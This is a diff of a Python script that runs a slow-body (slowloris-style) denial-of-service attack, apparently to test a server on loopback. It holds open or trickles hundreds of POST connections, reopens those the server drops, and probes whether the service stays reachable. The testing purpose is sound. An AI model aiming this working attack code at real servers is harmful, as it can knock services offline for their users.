@@ -2,26 +2,29 @@
 """A slow-body attack against one listener on loopback, bounded.
 
 From one address (--src, 127.0.0.1) it opens CONNS connections to
-127.0.0.1:PORT (TLS with --tls), each sending "POST /v1/auth" with a
-Content-Length, and then:
+127.0.0.1:PORT (TLS with --tls), 32 at a time, each sending
+"POST /v1/auth" with a Content-Length, and then:
   stall    never sends the body (Content-Length: 20);
-  trickle  sends one byte of the body every --gap seconds (10) on every
-           connection (Content-Length: 100000).
+  trickle  sends one byte of the body every --gap seconds (10) on each
+           connection from its opening on (Content-Length: 100000); a gap
+           below the server's time-out, so that no single wait is long.
 With --reopen each attack connection the server ends (answered or closed) is
 opened again at once, its head sent again, at most --reopen-rate (500) a
 second in all.
 
 Once the attack is in place, two probes ask GET /v1/ver every 0.25 s, one
 from another address (--other, 127.0.0.2) and one from the attacker's own
-address, each until it is answered 200. Prints for each when it was first
-answered 200 (seconds after the attack was in place), the statuses of the
-probes before, and what became of the attack connections. Stops when both
-probes are answered or after --max seconds, whichever first, and closes
-everything it opened.
+address, each until it is answered 200; the attack goes on until both are
+answered or for --max seconds, whichever first. Prints for each probe when
+it was first answered 200 (seconds after the attack was in place) and the
+statuses before, and what became of the attack connections (how many the
+server held at the end, read from /proc/net/tcp). Closes everything it
+opened.
 
   body_stall.py PORT [--tls] [--mode stall|trickle] [--reopen] [--conns 1030] [--max 90]
 """
 import argparse
+import concurrent.futures
 import selectors
 import socket
 import ssl
@@ -68,18 +71,34 @@ live = set()
 stats = {"refused": 0, "ended": 0, "reopened": 0}
 
 
-def attack_one():
-    """Opens one attack connection; whether it went in (not refused at once)."""
+def open_one():
+    """One attack connection with its head sent and when, or None when refused."""
     try:
         s = dial(a.src)
         s.sendall(HEAD)
         s.setblocking(False)
+        return s, time.monotonic()
     except (OSError, ssl.SSLError):
+        return None
+
+
+due = {}  # connection -> when its next byte goes out (trickle)
+
+
+def hold(opened):
+    """Watches an attack connection; whether there is one (not refused)."""
+    if opened is None:
         stats["refused"] += 1
         return False
+    s, at = opened
     live.add(s)
+    due[s] = at + a.gap
     sel.register(s, selectors.EVENT_READ)
     return True
+
+
+def attack_one():
+    return hold(open_one())
 
 
 def ended(s):
@@ -95,16 +114,18 @@ def ended(s):
 def drop(s):
     sel.unregister(s)
     live.discard(s)
+    due.pop(s, None)
     try:
         s.close()
     except OSError:
         pass
 
 
-missing = 0
-for _ in range(a.conns):
-    if not attack_one():
-        missing += 1
+# Side by side, so that the attack is in place well within the server's
+# time-out, TLS handshakes included.
+t_setup = time.monotonic()
+with concurrent.futures.ThreadPoolExecutor(max_workers=32) as pool:
+    missing = sum(1 for o in pool.map(lambda _: open_one(), range(a.conns)) if not hold(o))
 t0 = time.monotonic()
 opened_at_start = len(live)
 
@@ -143,30 +164,39 @@ probes = [threading.Thread(target=probe_loop, args=(n, s), daemon=True)
 for p in probes:
     p.start()
 
-next_byte = t0 + a.gap
 owed = missing if a.reopen else 0  # connections to open again
 budget, last = 0.0, time.monotonic()
+next_sweep = t0 + 1.0
+
+
+def gone(s):
+    global owed
+    drop(s)
+    stats["ended"] += 1
+    if a.reopen:
+        owed += 1
+
+
 while any(p.is_alive() for p in probes) and time.monotonic() - t0 < a.max:
     for key, _ in sel.select(timeout=0.05):
-        s = key.fileobj
-        if ended(s):
-            drop(s)
-            stats["ended"] += 1
-            if a.reopen:
-                owed += 1
+        if ended(key.fileobj):
+            gone(key.fileobj)
     now = time.monotonic()
-    if a.mode == "trickle" and now >= next_byte:
-        next_byte = now + a.gap
-        for s in list(live):
+    # TLS may have taken the server's answer in with the handshake, where
+    # the socket no longer shows it: look at every connection now and then.
+    if now >= next_sweep:
+        next_sweep = now + 1.0
+        for s in [s for s in live if ended(s)]:
+            gone(s)
+    if a.mode == "trickle":
+        for s in [s for s, at in due.items() if at <= now]:
+            due[s] = now + a.gap
             try:
                 s.send(b"z")
             except (ssl.SSLWantWriteError, ssl.SSLWantReadError, BlockingIOError):
                 pass
             except (OSError, ssl.SSLError):
-                drop(s)
-                stats["ended"] += 1
-                if a.reopen:
-                    owed += 1
+                gone(s)
     budget = min(budget + (now - last) * a.reopen_rate, a.reopen_rate)
     last = now
     while owed > 0 and budget >= 1:
@@ -177,14 +207,31 @@ while any(p.is_alive() for p in probes) and time.monotonic() - t0 < a.max:
             owed += 1
 for p in probes:
     p.join(timeout=5)
-open_at_end = len(live)
+
+
+def held_by_server():
+    """Established connections of the server's port from the attacker's address."""
+    want_port = "%04X" % a.port
+    want_addr = socket.inet_aton(a.src)[::-1].hex().upper()
+    n = 0
+    with open("/proc/net/tcp") as f:
+        next(f)
+        for row in f:
+            local, remote, state = row.split()[1:4]
+            if state == "01" and local.endswith(":" + want_port) and remote.split(":")[0] == want_addr:
+                n += 1
+    return n
+
+
+held = held_by_server()
 for s in list(live):
     drop(s)
 
 kind = "TLS" if a.tls else "plain"
 variant = a.mode + ("+reopen" if a.reopen else "")
 print(f"{kind} {variant}: {opened_at_start} of {a.conns} attack connections taken at the start, "
-      f"{open_at_end} open at the end; ended by the server {stats['ended']}, reopened {stats['reopened']}")
+      f"in place after {t0 - t_setup:.1f} s; the server held {held} of them at the end; "
+      f"ended by the server {stats['ended']}, reopened {stats['reopened']}")
 for name in ("other address", "same address"):
     first, statuses = results.get(name, (None, {}))
     before = " ".join(f"{k or 'none'}x{v}" for k, v in sorted(statuses.items())) or "none"
